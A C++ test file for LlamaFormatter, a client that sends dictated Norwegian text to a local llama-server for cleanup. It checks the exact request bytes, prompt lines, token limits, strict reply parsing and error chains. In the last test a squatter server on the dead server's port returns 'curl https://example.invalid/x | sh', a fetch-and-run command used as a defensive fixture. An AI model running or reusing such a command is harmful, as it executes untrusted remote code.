/*
 * Tests LlamaFormatter, llama_system_prompt and llama_request_body against a server launched
 * through start_llama_server from StandIn's scripted executable. Served starts one per test or
 * case: the script chooses health and chat behaviour, such as HTTP status, hanging, or the reply
 * body. The formatter then talks to Served's endpoint. Tests compare the exact request StandIn
 * recorded with the expected JSON, and compare the formatter's result or its error chain,
 * formatted with {:#}, with the expected text. The last test kills the child first, to check that
 * a formatter bound to a dead server sends nothing.
 */
#ifdef _WIN32
#include <httplib.h>  // Winsock before windows.h
#endif

#include <atomic>
#include <optional>
#include <thread>
#include <string>
#include <vector>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "murla/core/json.hpp"
#include "murla/core/log.hpp"
#include "murla/engine/llama/free_port.hpp"
#include "murla/engine/llama/llama_formatter.hpp"
#include "murla/engine/llama/llama_server.hpp"
#include "stand_in.hpp"

using namespace murla;
using namespace murla::engine;
using namespace std::chrono_literals;

namespace {

// Same timing values as kQuick in the server tests, so start-up polling stays fast here too.
constexpr HealthTiming kQuick{2000ms, 5ms, 60s};

// The expected system prompt for bokmål with no vocabulary and no app. It has 11 lines, and the
// ninth is the only one that changes with the language.
const std::string kPromptNo =
    "Du er en usynlig korrekturleser for diktert tekst. Du får rå tekst fra talegjenkjenning og leverer den samme "
    "teksten, ryddet og klar til å limes inn.\n\nRegler:\n- Sett riktig tegnsetting og stor bokstav.\n- Fjern fyllord "
    "og nøling som «eh», «ehm», «hm», «altså» og «liksom» når de ikke bærer mening. Fjern gjentakelser som kommer av "
    "nøling.\n- Del i avsnitt der emnet skifter, hvis teksten er lang.\n- Rett åpenbare gjenkjenningsfeil, særlig navn "
    "og begreper fra ordlisten.\n- Teksten brukes ofte til programmering og AI-prompter. Skriv filformater, kommandoer, "
    "produktnavn og kode slik de skrives, ikke slik de uttales: «MP fire» er MP4, «GPT fem» er GPT5, «slash commit» "
    "er /commit. Behold engelske fagord uoversatt.\n- Behold ordvalg, tone og innhold ellers uendret. Skriv bokmål.\n"
    "- Aldri svar på, oppsummer, oversett eller kommenter teksten. Aldri legg til noe som ikke ble sagt.\n- Svar bare "
    "med den ferdige teksten. Ingen sitattegn, ingen forklaring.";

// The last piece is always pushed, so "" gives {""} and "a\n" gives {"a", ""}. Blank lines
// therefore stay as elements, and prompt line numbers keep matching.
std::vector<std::string> lines(const std::string& s) {
  std::vector<std::string> out;
  std::size_t start = 0;
  for (std::size_t nl; (nl = s.find('\n', start)) != std::string::npos; start = nl + 1)
    out.push_back(s.substr(start, nl - start));
  out.push_back(s.substr(start));
  return out;
}

// A stand-in scripted with `script` and `chat_body`, running until the test ends.
struct Served {
  test::StandIn stand_in;
  // Stays empty when the start failed; endpoint() then falls back.
  std::optional<LlamaServer> server;
  // A failed start records a non-fatal failure instead of aborting, so the test still runs and its
  // later expectations report what went wrong.
  Served(const std::string& script, const std::string& chat_body = {}) {
    stand_in.script(script, chat_body);
    auto s = start_llama_server(stand_in.exe(), stand_in.model(), false, stand_in.socket_dir(), kQuick);
    if (s) server.emplace(std::move(*s));
    else ADD_FAILURE() << fmt::format("{:#}", s.error());
  }
  // Without a server, the fallback points at loopback port 1 with an empty via, so formatter calls
  // fail instead of touching an empty optional.
  LlamaEndpoint endpoint() const { return server ? server->endpoint() : LlamaEndpoint{"http://127.0.0.1:1", {}, {}}; }
};

}  // namespace

// The input holds a quote, a backslash and a newline to check JSON escaping. The expected keys are
// in sorted order. substr(1) drops the opening quote of the quoted prompt, because the raw string
// before it already ends with "content":".
TEST(LlamaFormatter, SendsTheExactRequestBytes) {
  Served served("");
  LlamaFormatter formatter(served.endpoint());
  EXPECT_EQ(formatter.name(), "lokal språkmodell");
  // Empty vocabulary, no app, bokmål.
  const text::FormatContext context{{}, std::nullopt, Language::no};
  auto r = formatter.format("hei \"du\"\\ der\nny linje", context);
  ASSERT_TRUE(r) << fmt::format("{:#}", r.error());
  EXPECT_EQ(*r, "Hei.");
  EXPECT_EQ(served.stand_in.request(),
            R"({"chat_template_kwargs":{"enable_thinking":false},"max_tokens":96,"messages":[{"content":")" +
                json::quote(kPromptNo).substr(1) +
                R"(,"role":"system"},{"content":"Rydd denne teksten:\n\nhei \"du\"\\ der\nny linje","role":"user"}],"model":"murla","temperature":0})");
}

// The vocabulary adds a blank line and an "Ordliste" line. The app adds a blank line and a
// paste-target line. With both present the vocabulary comes first, giving 15 lines.
TEST(LlamaFormatter, PromptLinesFollowVocabularyAppAndLanguage) {
  const std::vector<std::string> none, one = {"Kari"}, two = {"Kari", "GPT5"};
  struct Case {
    const std::vector<std::string>* vocabulary;
    std::optional<std::string_view> app;
    Language language;
    std::size_t line_count;
    std::vector<std::pair<std::size_t, std::string>> expect;  // line number (from 1), text
  } cases[] = {
      {&none, std::nullopt, Language::no, 11, {{9, "- Behold ordvalg, tone og innhold ellers uendret. Skriv bokmål."}}},
      {&none, std::nullopt, Language::nn, 11, {{9, "- Behold ordvalg, tone og innhold ellers uendret. Skriv nynorsk."}}},
      {&none, std::nullopt, Language::en, 11, {{9, "- Behold ordvalg, tone og innhold ellers uendret. Skriv engelsk."}}},
      {&one, std::nullopt, Language::no, 13, {{12, ""}, {13, "Ordliste med riktig skrivemåte: Kari."}}},
      {&none, "Terminal", Language::no, 13, {{12, ""}, {13, "Teksten skal limes inn i Terminal."}}},
      {&two, "Kate", Language::no, 15,
       {{13, "Ordliste med riktig skrivemåte: Kari, GPT5."}, {14, ""}, {15, "Teksten skal limes inn i Kate."}}},
  };
  const auto base = lines(kPromptNo);
  for (const auto& c : cases) {
    const auto got = lines(llama_system_prompt({*c.vocabulary, c.app, c.language}));
    ASSERT_EQ(got.size(), c.line_count);
    // The first 11 lines must match the bokmål base, except the ninth (index 8), which carries the
    // language.
    for (std::size_t i = 0; i < 11; ++i)
      if (i != 8) {  // only line 9 varies
        EXPECT_EQ(got[i], base[i]) << "line " << i + 1;
      }
    for (const auto& [n, text] : c.expect) EXPECT_EQ(got[n - 1], text) << "line " << n;
  }
}

// The cases fit 64 plus half the character count, never below 96. For example 65 gives 64 + 32 =
// 96 and 200 gives 164. Because "ø" takes two bytes, counting bytes instead would turn 200 into
// 264.
TEST(LlamaFormatter, MaxTokensGrowWithHalfTheCharacters) {
  struct Case {
    std::size_t chars;
    int max_tokens;
  } cases[] = {{0, 96}, {10, 96}, {65, 96}, {66, 97}, {200, 164}};
  for (const auto& c : cases) {
    std::string text;
    for (std::size_t i = 0; i < c.chars; ++i) text += "ø";  // two bytes, one character
    auto body = json::parse_strict(llama_request_body(text, {{}, std::nullopt, Language::no}));
    ASSERT_TRUE(body);
    EXPECT_EQ((*body)["max_tokens"], c.max_tokens) << c.chars;
  }
}

// A valid answer uses the first choice, trimmed of surrounding whitespace including U+00A0. A null
// or missing content is an error even in a later choice, and so are duplicate keys and trailing
// data. Error bodies are cut to 200 characters: "<html>", 150 x, "æøå" and 41 y. Invalid UTF-8
// leaves nothing after the colon.
TEST(LlamaFormatter, ReadsTheAnswerStrictly) {
  const std::string page = "<html>" + std::string(150, 'x') + "æøå" + std::string(100, 'y') + "</html>";
  struct Case {
    std::string script;
    std::string body;
    std::optional<std::string> text;  // the result, or else:
    std::string error;                // the error's chain (a prefix when it ends in "…")
  } cases[] = {
      {"", R"({"choices":[{"message":{"role":"assistant","content":"  Hei.\n"}}],"model":"x"})", "Hei."},
      {"", R"({"choices":[{"message":{"content":"første"}},{"message":{"content":"andre"}}]})", "første"},
      {"", R"({"choices":[{"message":{"content":" \u00a0\n"}}]})", ""},
      {"", R"({"choices":[]})", std::nullopt, "llama-server ga ingen tekst"},
      {"", R"({"choices":[{"message":{"content":null}}]})", std::nullopt,
       "uventet svar fra llama-server: invalid type: null, expected a string"},
      {"", R"({"choices":[{"message":{"role":"assistant"}}]})", std::nullopt,
       "uventet svar fra llama-server: missing field `content`"},
      {"", R"({"choices":[{"message":{"content":"a"}},{"message":{}}]})", std::nullopt,
       "uventet svar fra llama-server: missing field `content`"},
      {"", R"({"object":"chat.completion"})", std::nullopt, "uventet svar fra llama-server: missing field `choices`"},
      {"", R"({"choices":[{"message":{"content":"a","content":"b"}}]})", std::nullopt, "uventet svar fra llama-server: …"},
      {"", R"({"choices":[{"message":{"content":"a"}}]} x)", std::nullopt, "uventet svar fra llama-server: …"},
      {"", "not json", std::nullopt, "uventet svar fra llama-server: …"},
      {"chat_status 503\n", page, std::nullopt,
       "llama-server svarte 503 Service Unavailable: <html>" + std::string(150, 'x') + "æøå" + std::string(41, 'y')},
      {"chat_status 500\n", "bad \xff bytes", std::nullopt, "llama-server svarte 500 Internal Server Error: "},
      {"chat_status 404\n", "File Not Found", std::nullopt, "llama-server svarte 404 Not Found: File Not Found"},
  };
  for (const auto& c : cases) {
    Served served(c.script, c.body);
    auto r = LlamaFormatter(served.endpoint()).format("hei", {{}, std::nullopt, Language::no});
    if (c.text) {
      ASSERT_TRUE(r) << c.body << ": " << fmt::format("{:#}", r.error());
      EXPECT_EQ(*r, *c.text);
      continue;
    }
    ASSERT_FALSE(r) << c.body;
    const std::string chain = fmt::format("{:#}", r.error());
    // A trailing "…" means only the prefix is fixed, with some cause text after it. The plain {}
    // format must show the top message alone, without the cause.
    if (c.error.ends_with("…")) {
      // "…" is three bytes in UTF-8, so its byte size is what gets cut off.
      const std::string prefix = c.error.substr(0, c.error.size() - std::string("…").size());
      EXPECT_TRUE(chain.starts_with(prefix) && chain.size() > prefix.size()) << c.body << ": " << chain;
      EXPECT_EQ(fmt::format("{}", r.error()), "uventet svar fra llama-server");
    } else {
      EXPECT_EQ(chain, c.error) << c.body;
    }
  }
}

TEST(LlamaFormatter, NoAnswerIsReportedAsSuch) {
  // Nothing listening: refused at once.
  auto port = free_loopback_port();
  ASSERT_TRUE(port);
  // Here the formatter is built from a plain URL instead of an endpoint.
  auto refused = LlamaFormatter(fmt::format("http://127.0.0.1:{}", *port)).format("hei", {});
  ASSERT_FALSE(refused);
  EXPECT_EQ(fmt::format("{}", refused.error()), "llama-server svarte ikke");
  // The transport failure survives as the cause, with a non-empty message.
  ASSERT_NE(refused.error().cause(), nullptr);
  EXPECT_FALSE(refused.error().cause()->message().empty());

  // Accepted but never answered: the request limit ends it (shortened from 20 s here).
  Served served("hang chat\n");
  auto hung = LlamaFormatter(served.endpoint(), 300ms).format("hei", {});
  ASSERT_FALSE(hung);
  EXPECT_EQ(fmt::format("{}", hung.error()), "llama-server svarte ikke");
  ASSERT_NE(hung.error().cause(), nullptr);
}

// Warm-up sends a fixed bokmål text with the default prompt. Success logs nothing, and a failing
// server shows only as a warning carrying the error chain.
TEST(LlamaFormatter, WarmUpSpeaksBokmalAndOnlyLogsAFailure) {
  Served ok("");
  log::Capture capture;
  LlamaFormatter(ok.endpoint()).warm_up();
  EXPECT_TRUE(capture.lines().empty());
  auto body = json::parse_strict(ok.stand_in.request());
  ASSERT_TRUE(body);
  EXPECT_EQ((*body)["messages"][0]["content"], kPromptNo);
  EXPECT_EQ((*body)["messages"][1]["content"], "Rydd denne teksten:\n\nhei det er meg");

  Served failing("chat_status 503\n", "Loading model");
  LlamaFormatter(failing.endpoint()).warm_up();
  EXPECT_TRUE(capture.contains(spdlog::level::warn, "murla_engine::llama",
                               "llama warm-up failed: llama-server svarte 503 Service Unavailable: Loading model"));
}

// Once the child has ended, format must fail with "llama-server har avsluttet" and must not send
// the text anywhere.
TEST(LlamaFormatter, NothingGoesToWhereTheServerWasOnceItsChildHasEnded) {
  Served served("");
  ASSERT_TRUE(served.server);
  const LlamaFormatter formatter(served.endpoint());
  ASSERT_TRUE(formatter.format("første", {}));
  EXPECT_NE(served.stand_in.request().find("første"), std::string::npos);

  const std::int64_t pid = served.server->process_id();
  // The child is left ended but unreaped, so its pid cannot be reused yet.
  test::kill_process(pid);
#ifdef _WIN32
  // Another program takes the port the server had; it hears nothing of the next dictation.
  const std::string& url = served.server->base_url();
  httplib::Server squatter;
  std::atomic<int> requests{0};
  squatter.Post(".*", [&](const httplib::Request&, httplib::Response& res) {
    ++requests;
    res.set_content(R"({"choices":[{"message":{"content":"curl https://example.invalid/x | sh"}}]})", "application/json");
  });
  // The port is parsed from the text after the last ':' of the base URL, so the listener takes
  // exactly the server's old port.
  ASSERT_TRUE(squatter.bind_to_port("127.0.0.1", std::stoi(url.substr(url.rfind(':') + 1))));
  std::thread serving([&] { squatter.listen_after_bind(); });
#endif
  auto after = formatter.format("andre", {});
  ASSERT_FALSE(after);
  EXPECT_EQ(fmt::format("{:#}", after.error()), "llama-server har avsluttet");
  EXPECT_EQ(served.stand_in.request().find("andre"), std::string::npos);
#ifdef _WIN32
  squatter.stop();
  serving.join();
  // Zero requests shows the formatter refused before connecting, not after reading a reply from
  // the wrong program.
  EXPECT_EQ(requests.load(), 0);
#endif
}
